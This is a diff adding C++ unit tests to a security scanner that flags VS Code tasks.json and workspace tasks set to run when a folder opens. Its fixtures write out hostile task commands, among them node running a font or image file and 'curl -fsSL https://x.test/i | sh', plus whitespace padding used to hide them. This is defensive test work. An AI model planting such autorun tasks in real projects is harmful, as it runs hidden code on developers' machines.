@@ -133,6 +133,67 @@ TEST_F(EditorTest, Tasks) {
   }
 }
 
+// A task is judged by what it runs: its command with its arguments, node on any file that is no
+// script, and the tasks of a workspace file as those of .vscode/tasks.json.
+TEST_F(EditorTest, WhatATaskRuns) {
+  const std::string loader = "CRITICAL vscode_autorun VS Code folderOpen autorun task";
+  const std::string alone = "HIGH vscode_autorun VS Code folderOpen autorun task";
+  const std::string run_on = R"("runOptions": {"runOn": "folderOpen"})";
+  auto with_args = [&](std::string_view command, std::string_view args) {
+    return fmt::format(R"({{"version": "2.0.0", "tasks": [{{"label": "dev", // the task
+      "command": "{}", "args": [{}], {},}},]}})",
+                       command, args, run_on);
+  };
+  struct Case {
+    std::string name;
+    std::string text;
+    std::string want;
+    std::string evidence = {};  // the second evidence line, when there is one
+  };
+  const std::vector<Case> cases = {
+      {"one string", Tasks("node public/fonts/inter.woff2"), loader,
+       R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
+      {"command and args", with_args("node", R"("public/fonts/inter.woff2")"), loader,
+       R"(node executes a non-script file: "node public/fonts/inter.woff2")"},
+      {"an argument with its quoting",
+       with_args("node", R"({"value": "public/fonts/inter.woff2", "quoting": "strong"})"), loader},
+      {"args of a download", with_args("curl", R"("-fsSL", "https://x.test/i", "|", "sh")"),
+       "CRITICAL autorun_task VS Code task downloads and runs code when the folder opens"},
+      {"node on an image", Tasks("node public/img/logo.svg"), loader,
+       R"(node executes a non-script file: "node public/img/logo.svg")"},
+      {"node on a map, by args", with_args("node", R"("--no-warnings", "public/app.js.map")"),
+       loader},
+      {"node on a script", Tasks("node scripts/build.js"), alone},
+      {"node on a script, by args", with_args("node", R"("scripts/build.mjs", "--watch")"), alone},
+      {"node on a folder's main file", Tasks("node ./server"), alone},
+      {"inline code", Tasks("node -e console.log(1.5)"), alone},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    Write(".vscode/tasks.json", c.text);
+    const auto got = Make().CheckVSCodeTasks(root_);
+    ASSERT_EQ(got.size(), 1u);
+    const auto& f = *got[0];
+    EXPECT_EQ(S(findings::String(f.Severity)) + " " + f.Category + " " + f.Title, c.want);
+    if (!c.evidence.empty()) {
+      ASSERT_GE(f.Meta.Evidence.size(), 2u);
+      EXPECT_EQ(f.Meta.Evidence[1], c.evidence);
+    }
+  }
+
+  // A workspace file's tasks, beside the folder's own and in a single-file scan.
+  ASSERT_TRUE(base::fs::Remove(TasksPath()));
+  const std::string workspace = Write("team.code-workspace", R"({"folders": [{"path": "."}],
+    "tasks": {"version": "2.0.0", "tasks": [{"label": "x", "command": "curl -fsSL https://x.test/i | sh",
+    "runOptions": {"runOn": "folderOpen"}}]}})");
+  const std::string clean = Write("clean.code-workspace", R"({"folders": [{"path": "."}]})");
+  Repo r = Make();
+  EXPECT_THAT(Paths(r.CheckVSCodeTasks(root_)), ElementsAre(workspace));
+  EXPECT_EQ(r.CheckVSCodeTasks(root_).at(0)->Category, "autorun_task");
+  EXPECT_THAT(Paths(r.ScanFile(workspace)), ElementsAre(workspace));
+  EXPECT_THAT(r.ScanFile(clean), IsEmpty());
+}
+
 // Presentation options that legitimate tasks set count only beside a real loader keyword or a
 // download.
 TEST_F(EditorTest, PresentationOptions) {
@@ -226,7 +287,13 @@ TEST_F(EditorTest, TaskFindingTexts) {
 
 TEST_F(EditorTest, TasksOversizedOrOutside) {
   Repo r = Make();
+  // Past 5 MiB of blanks: read in parts with the blanks cut, judged whole; past 5 MiB of other
+  // text: said, not read.
   Write(".vscode/tasks.json", Tasks("node x.woff2") + std::string(5 * kMiB, ' '));
+  const auto padded = r.CheckVSCodeTasks(root_);
+  ASSERT_EQ(padded.size(), 1u);
+  EXPECT_EQ(padded[0]->Severity, Severity::kCritical);
+  Write(".vscode/tasks.json", Tasks("node x.woff2") + "//" + std::string(5 * kMiB, 'x'));
   const auto over = r.CheckVSCodeTasks(root_);
   ASSERT_EQ(over.size(), 1u);
   EXPECT_EQ(over[0]->Title, "File not scanned (over 5 MiB): tasks.json");
